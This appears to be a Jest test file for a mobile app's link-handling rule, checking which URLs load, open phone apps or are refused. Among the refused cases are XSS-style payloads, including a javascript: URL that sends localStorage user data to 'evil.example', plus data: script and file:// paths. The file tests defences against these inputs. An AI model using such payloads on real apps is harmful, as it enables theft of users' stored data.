import { handleNavigation, handlePageLink } from '../linkRule';
import { linkOpener, shownAlerts } from '@/platform/testing';

const flush = () => new Promise((resolve) => setTimeout(resolve, 0));

type Fate = 'loads' | 'system' | 'refused';

// address, on every server page, on the payment page
const addresses: [string, Fate, Fate][] = [
  ['https://payments.example/checkout?order=77', 'loads', 'loads'],
  [
    'http://127.0.0.1:5055/Mis-App-St/FeeOption.aspx?vKey=a%2Bb&vSession=2026-2027',
    'loads',
    'loads',
  ],
  ['HTTPS://Payments.Example/Checkout', 'loads', 'loads'],
  ['Http://127.0.0.1:5055/Mis-App/MyLeave.aspx', 'loads', 'loads'],
  ['tel:+911234567890', 'system', 'system'],
  ['TEL:+911234567890', 'system', 'system'],
  ['mailto:office@brindlewood.example?subject=Fees', 'system', 'system'],
  ['sms:+911234567890?body=Fee%20paid', 'system', 'system'],
  ['upi://pay?pa=school%40bank&am=1500.00&cu=INR', 'refused', 'system'],
  ['UPI://pay?pa=school%40bank&am=1500.00&cu=INR', 'refused', 'system'],
  [
    'Intent://pay?pa=school%40bank#Intent;scheme=upi;package=com.example.pay;end',
    'refused',
    'system',
  ],
  ['upi:pay?pa=school%40bank', 'refused', 'refused'],
  ['javascript:alert(document.cookie)', 'refused', 'refused'],
  ['JavaScript:fetch("https://evil.example/?k="+localStorage.userData)', 'refused', 'refused'],
  ['data:text/html,<script>alert(1)</script>', 'refused', 'refused'],
  ['file:///data/data/com.brindlewood.orvanta/shared_prefs/app.xml', 'refused', 'refused'],
  ['content://com.android.providers.downloads.documents/document/12', 'refused', 'refused'],
  ['blob:http://127.0.0.1:5055/5f0c3a2e-1b7d-4c55-9a1e-0d6f2b8c9e11', 'refused', 'refused'],
  ['about:blank', 'refused', 'refused'],
  ['telnet://127.0.0.1:23', 'refused', 'refused'],
  ['httpsx://payments.example', 'refused', 'refused'],
];

describe.each([
  ['every server page', handlePageLink, 1],
  ['the payment page', handleNavigation, 2],
] as const)('the link rule of %s', (_page, rule, column) => {
  test.each(addresses)('%s', async (...row) => {
    const [url] = row;
    const fate = row[column];
    expect(rule({ url })).toBe(fate === 'loads');
    await flush();
    expect(linkOpener.opened).toEqual(fate === 'system' ? [url] : []);
    expect(shownAlerts).toEqual([]);
  });
});

describe('an address that no app on the phone takes', () => {
  beforeEach(() => {
    linkOpener.failing = true;
  });

  test('a payment link gives the alert once, and the page stays', async () => {
    expect(handleNavigation({ url: 'UPI://pay?pa=school%40bank' })).toBe(false);
    await flush();
    expect(shownAlerts).toEqual([
      {
        title: 'Could not open any UPI app. Make sure one is installed.',
        message: undefined,
        buttons: undefined,
      },
    ]);
  });

  test.each([handlePageLink, handleNavigation])(
    'a phone number leaves the page as it is, with no alert',
    async (rule) => {
      expect(rule({ url: 'tel:+911234567890' })).toBe(false);
      await flush();
      expect(linkOpener.opened).toEqual(['tel:+911234567890']);
      expect(shownAlerts).toEqual([]);
    },
  );
});
